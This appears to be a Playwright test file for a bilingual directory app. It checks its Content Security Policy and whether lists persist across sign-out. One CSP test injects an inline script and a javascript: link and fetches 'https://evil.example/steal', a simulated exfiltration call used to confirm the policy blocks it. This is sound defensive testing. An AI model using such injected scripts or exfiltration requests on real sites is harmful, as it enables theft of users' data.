import type { APIRequestContext, Page } from '@playwright/test';
import { baseURL, expect, openApp, openView, test } from './fixtures';
import { ar, en } from './catalogues';

/** A 1×1 transparent PNG, served in place of every map tile: no test reaches the real tile server. */
const TILE = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=',
  'base64',
);

/**
 * Compares the host name only, so the backend counts as local on whatever port it listens.
 */
const isLoopback = (url: URL) => url.hostname === '127.0.0.1' || url.hostname === 'localhost';

/**
 * Both members keep filling while the page runs, so read them after the last step of a test.
 */
interface Watch {
  /** Every violation of the page's policy so far, as "directive blocked-address". */
  violations(): Promise<string[]>;
  /** Requests that left the machine, other than map tiles. */
  outside: string[];
}

/** Records the policy's violations from the first script on, and answers map tiles locally. */
async function watch(page: Page): Promise<Watch> {
  // An init script runs in a new document before the page's own scripts, so violations during
  // start-up are caught too. Each document gets its own empty list, which means a reload or
  // navigation drops what was recorded in the page before it.
  await page.addInitScript(() => {
    const seen: string[] = [];
    Object.assign(window, { __violations: seen });
    document.addEventListener('securitypolicyviolation', (e) => {
      seen.push(`${e.effectiveDirective} ${e.blockedURI}`);
    });
  });
  // A second source beside the event, kept on the test's side: it holds messages the browser
  // writes to the console, and it outlives a reload. One violation can land in both lists, so
  // check for none or for some, not for an exact count.
  const reported: string[] = [];
  page.on('console', (m) => {
    if (/Content Security Policy/i.test(m.text())) reported.push(m.text());
  });
  const outside: string[] = [];
  // The predicate picks out the requests that are not for this machine; those to the backend go
  // through untouched.
  await page.route(
    (url) => !isLoopback(url),
    async (route) => {
      const url = new URL(route.request().url());
      if (url.hostname === 'tile.openstreetmap.org') {
        await route.fulfill({ status: 200, contentType: 'image/png', body: TILE });
      } else {
        outside.push(url.href);
        // Recorded first, then aborted, so the address shows up in the result although nothing is
        // sent.
        await route.abort();
      }
    },
  );
  return {
    outside,
    async violations() {
      // Read from the page at the moment of the call. The cast is needed because the property was
      // added to window by the init script and has no declared type.
      const seen = await page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
      return [...seen, ...reported];
    },
  };
}

test.describe('the content security policy', () => {
  test('lets the categories tab and a category list run without a single violation', async ({ page }) => {
    const w = await watch(page);
    await openApp(page);
    // The policy is delivered in a meta tag. Without this check, a build that lost the tag would
    // report no violations and pass.
    await expect(page.locator('meta[http-equiv="Content-Security-Policy"]')).toHaveCount(1);
    await page
      .locator('[data-bottom-nav]')
      .getByRole('button', { name: ar.nav.categories, exact: true })
      .click();
    await page.locator('[data-category-tile]').first().click();
    // Pages are stacked: index 0 is the shell with its tabs, index 1 the category page the tap has
    // just pushed.
    const detail = page.locator('.dv-page').nth(1);
    await expect(detail.locator('[data-paged-list] [data-index="1"]')).toBeVisible();
    // The pictures of the list come from the backend's own origin.
    await expect(detail.locator('img').first()).toBeVisible();
    expect(await w.violations()).toEqual([]);
    expect(w.outside).toEqual([]);
  });

  test('lets the area sheet open and filter without a violation', async ({ page }) => {
    const w = await watch(page);
    await openView(page, 'pickers', { lang: 'en' });
    await page.getByTestId('pick-area').click();
    const sheet = page.locator('.dv-sheet');
    await expect(sheet.getByText(en.areas.choose)).toBeVisible();
    // Part of a name is enough: "salm" must leave "Salmiya" in the list, so the filter is shown to
    // work under the policy and not just to open.
    await sheet.getByRole('textbox').fill('salm');
    await expect(sheet.getByText('Salmiya', { exact: true })).toBeVisible();
    expect(await w.violations()).toEqual([]);
  });

  test('lets the map preview and the pin page load their tiles and pins without a violation', async ({
    page,
  }) => {
    const w = await watch(page);
    await openView(page, 'map', { lang: 'ar' });
    // the preview's tiles are pictures: each one loaded
    const tiles = page.locator('[data-map-preview] img');
    await expect(tiles.first()).toBeVisible();
    // An image that is still loading or was blocked has a naturalWidth of 0, though its element
    // may be visible. every() is also true for an empty list, so the wait for the first tile above
    // has to come before this.
    await expect
      .poll(() => tiles.evaluateAll((all) => all.every((img) => (img as HTMLImageElement).naturalWidth > 0)))
      .toBe(true);
    await expect(page.locator('[data-map-preview] .dv-map-pin svg')).toBeVisible();
    await page.getByTestId('pick-pin').click();
    const pinPage = page.locator('.dv-page').nth(1);
    await expect(pinPage.locator('.leaflet-tile-loaded').first()).toBeVisible();
    // The click places the pin at a point inside the map, and "Done" hands the choice back to the
    // view, whose result must then contain a latitude.
    await pinPage.locator('.leaflet-container').click({ position: { x: 200, y: 300 } });
    await pinPage.getByRole('button', { name: ar.common.done }).click();
    await expect(page.getByTestId('result')).toContainText('"lat"');
    expect(await w.violations()).toEqual([]);
    expect(w.outside).toEqual([]);
  });

  test('refuses scripts, pages and connections from outside the app', async ({ page }) => {
    const w = await watch(page);
    await openApp(page);
    const ran = await page.evaluate(async () => {
      // The injected code would leave its mark on window; a flag that was never set is undefined
      // and becomes false below, so the result can be compared as a whole.
      const flags = window as unknown as Record<string, unknown>;
      const inline = document.createElement('script');
      inline.textContent = 'window.__inline = true';
      document.head.append(inline);
      const link = document.createElement('a');
      link.href = 'javascript:window.__link = true';
      document.body.append(link);
      link.click();
      const foreign = await fetch('https://evil.example/steal').then(
        () => 'sent',
        () => 'refused',
      );
      // Following the javascript: link and reporting violations happen in later tasks, so give
      // them time before the flags are read.
      await new Promise((r) => setTimeout(r, 100));
      return { inline: flags.__inline ?? false, link: flags.__link ?? false, foreign };
    });
    // 'refused' alone does not prove the policy worked, because watch() aborts foreign requests as
    // well. The connect-src violation and the empty outside list below show that the request was
    // stopped before it reached the router.
    expect(ran).toEqual({ inline: false, link: false, foreign: 'refused' });
    const seen = await w.violations();
    // The list also holds free-form console messages, so look for one entry with the right
    // beginning.
    expect(seen.some((v) => v.startsWith('script-src-elem inline'))).toBe(true);
    expect(seen.some((v) => v.startsWith('connect-src https://evil.example'))).toBe(true);
    expect(w.outside).toEqual([]);
  });
});

/**
 * With the process id and the time, this keeps addresses distinct between parallel workers and
 * between two accounts made in the same millisecond.
 */
let serial = 0;

/** A fresh shopper account, signed in through the API. */
async function newShopper(request: APIRequestContext, tag: string) {
  const email = `lists-${tag}-${process.pid}-${Date.now()}-${++serial}@example.com`;
  const password = 'Copper-Dhow-Orbit#41';
  const reply = await request.post(`${baseURL()}/api/auth/register`, {
    data: { name: tag, email, password, accept_terms: true },
  });
  expect(reply.ok()).toBe(true);
  const { access_token: token } = (await reply.json()) as { access_token: string };
  return { email, password, headers: { authorization: `Bearer ${token}` } };
}

for (const [lang, t] of [
  ['ar', ar],
  ['en', en],
] as const) {
  // Two businesses play different parts: one is made a favorite, the other is only viewed, so each
  // list has a name of its own to look for.
  test(`the next user on the phone sees nothing of the lists of the one who signed out, even offline (${lang})`, async ({
    page,
    context,
    request,
  }) => {
    const api = `${baseURL()}/api`;
    const first = await newShopper(request, 'first');
    const second = await newShopper(request, 'second');
    const { businesses } = (await (await request.get(`${api}/businesses?per_page=2`)).json()) as {
      businesses: { id: string; name_ar: string; name_en: string }[];
    };
    const [liked, viewed] = businesses;
    expect(
      (await request.post(`${api}/users/me/favorites/${liked.id}`, { headers: first.headers })).ok(),
    ).toBe(true);
    // Fetching a business with the shopper's token is what puts it in their history; no separate
    // call records the view.
    expect((await request.get(`${api}/businesses/${viewed.id}`, { headers: first.headers })).ok()).toBe(true);
    // Names in both languages, so that a leftover in the other language is found as well.
    const names = [liked.name_ar, liked.name_en, viewed.name_ar, viewed.name_en];

    await page.addInitScript((l) => localStorage.setItem('darvela.locale', l), lang);
    await openApp(page);
    const bar = page.locator('[data-bottom-nav]');
    const favorites = page.locator('[data-tab="2"]');
    const account = page.locator('[data-tab="3"]');
    // A locator is looked up again at each use, so this means whichever page is uppermost then:
    // the sign-in page, the history or the shell itself.
    const top = page.locator('.dv-stack > .dv-page:last-child');
    const signIn = async (who: { email: string; password: string }) => {
      await top.getByLabel(t.auth.email, { exact: true }).fill(who.email);
      await top.getByLabel(t.auth.password, { exact: true }).fill(who.password);
      await top.getByRole('button', { name: t.auth.sign_in, exact: true }).click();
    };

    // The first user signs in from the favorites tab and opens both lists, so that the app
    // keeps a copy of each.
    await bar.getByRole('button', { name: t.nav.favorites, exact: true }).click();
    await favorites.getByRole('button', { name: t.auth.sign_in, exact: true }).click();
    await signIn(first);
    await page.getByRole('dialog').locator('[data-mode="stay"]').click();
    await expect(favorites.locator('[data-user-list]')).toContainText(
      lang === 'ar' ? liked.name_ar : liked.name_en,
    );
    await bar.getByRole('button', { name: t.nav.account, exact: true }).click();
    await account.locator('[data-row="history"]').click();
    await expect(top.locator('[data-user-list]')).toContainText(
      lang === 'ar' ? viewed.name_ar : viewed.name_en,
    );
    await page.goBack();
    await expect(page.locator('.dv-page')).toHaveCount(1);

    // Signing out leaves no copy of anyone's lists in the app's storage.
    const userEntries = () =>
      page.evaluate(() => Object.keys(localStorage).filter((k) => k.includes('user:')));
    // Proves that copies existed before signing out; otherwise the empty result below could mean
    // that nothing was ever stored.
    expect(await userEntries()).not.toEqual([]);
    await account.locator('[data-row="sign-out"]').click();
    await expect(account.locator('[data-guest-card]')).toBeVisible();
    // Polled, because the guest card may show before the last entry is gone.
    await expect.poll(userEntries).toEqual([]);

    // The next user signs in (the favorites tab, already open, loads their own empty list);
    // then the network goes, and their history has nothing to show but the offline notice.
    await account.getByRole('button', { name: t.auth.sign_in, exact: true }).click();
    await signIn(second);
    await expect(account.locator('[data-row="profile"]')).toContainText(second.email);
    await context.setOffline(true);
    await bar.getByRole('button', { name: t.nav.favorites, exact: true }).click();
    await expect(favorites.getByText(t.favorites.empty)).toBeVisible();
    await bar.getByRole('button', { name: t.nav.account, exact: true }).click();
    await account.locator('[data-row="history"]').click();
    await expect(top.getByText(t.common.offline)).toBeVisible();
    // A count of 0 covers hidden tabs too, where a check for visibility would miss a name left in
    // the document.
    for (const name of names) await expect(page.getByText(name)).toHaveCount(0);
    await context.setOffline(false);
  });
}
